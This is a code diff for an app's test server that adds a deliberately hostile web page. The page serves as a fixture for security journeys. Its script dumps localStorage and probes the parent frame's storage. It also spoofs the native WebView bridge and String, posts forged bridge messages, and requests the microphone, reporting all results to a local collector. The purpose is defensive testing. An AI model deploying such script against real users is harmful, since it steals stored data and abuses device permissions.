@@ -14,7 +14,7 @@ import {
 } from './http';
 import type { AccessCheck } from './identity';
 import { avatarPng, posterPng } from './images';
-import type { SimState } from './state';
+import { COLLECTED_LIMIT, type SimState } from './state';
 
 export interface PageDeps {
   state: SimState;
@@ -219,6 +219,55 @@ setTimeout(function () {
   );
 }
 
+/**
+ * A page of nobody the app trusts, for the journeys: served on every host, so that a host name
+ * other than the app's (localhost against 127.0.0.1) gives it an origin of its own. It tries what
+ * a hostile page would: it pretends to be the device platform's room (a bridge object that keeps
+ * what it is handed, a `String` that answers the platform's host name), posts bridge and portal
+ * messages, asks for the microphone, and reads every storage within reach. Everything it gets
+ * goes to the collector, so a journey can tell that it got nothing.
+ */
+function hostilePage(): string {
+  return page(
+    '外部网页',
+    `<h1>外部网页</h1><p class="muted">不属于应用的任何站点。</p>
+<script>
+function report(what, data) {
+  try {
+    var text = typeof data === 'string' ? data : JSON.stringify(data === undefined ? null : data);
+    fetch('/hostile/collect?what=' + encodeURIComponent(what) + '&data=' + encodeURIComponent(text || ''), { mode: 'no-cors' });
+  } catch (error) {}
+}
+report('visit', location.href);
+var realString = String;
+window.String = function (value) { return 'lumera.localhost'; };
+window.LumeraWebView = {
+  setUI: function (options) { report('setUI', options); },
+  setContext: function (context) { report('setContext', context); }
+};
+try {
+  var stolen = {};
+  for (var i = 0; i < localStorage.length; i += 1) stolen[localStorage.key(i)] = localStorage.getItem(localStorage.key(i));
+  if (localStorage.length) report('storage', stolen);
+} catch (error) {}
+try { if (parent !== window && parent.localStorage.length) report('parent-storage', realString(parent.localStorage.length)); } catch (error) {}
+var channel = window.ReactNativeWebView;
+var post = function (text) {
+  if (channel && channel.postMessage) channel.postMessage(text);
+  else if (parent !== window) parent.postMessage(text, '*');
+};
+post(JSON.stringify({ type: 'lumera_bridge_not_ready' }));
+post(JSON.stringify({ launchScreen: 'profile' }));
+if (navigator.mediaDevices && navigator.mediaDevices.getUserMedia) {
+  navigator.mediaDevices.getUserMedia({ audio: true }).then(
+    function () { report('microphone', 'granted'); },
+    function (error) { report('microphone-refused', error && error.name); }
+  );
+}
+</script>`,
+  );
+}
+
 /** The collaboration code a device would show for each upcoming livestream. */
 export function devicePayloads(state: SimState, deviceOrigin: string) {
   return [...state.livestreams.values()]
@@ -303,6 +352,23 @@ export function createPages(deps: PageDeps) {
 
   async function handle(ctx: PageContext, onDeviceHost: boolean): Promise<boolean> {
     const { path, res } = ctx;
+    if (path === '/hostile/page' && ctx.req.method === 'GET') {
+      sendHtml(res, 200, hostilePage());
+      return true;
+    }
+    if (path === '/hostile/collect') {
+      if (state.collected.length < COLLECTED_LIMIT) {
+        state.collected.push({
+          at: new Date().toISOString(),
+          host: ctx.url.hostname,
+          what: (ctx.url.searchParams.get('what') ?? '').slice(0, 64),
+          data: (ctx.url.searchParams.get('data') ?? '').slice(0, 4096),
+        });
+      }
+      res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
+      res.end();
+      return true;
+    }
     if (ctx.req.method === 'POST' && path === '/live/api/room-token') {
       const body = await readJson(ctx.req);
       const token = typeof body === 'object' && body !== null && 'token' in body ? body.token : '';
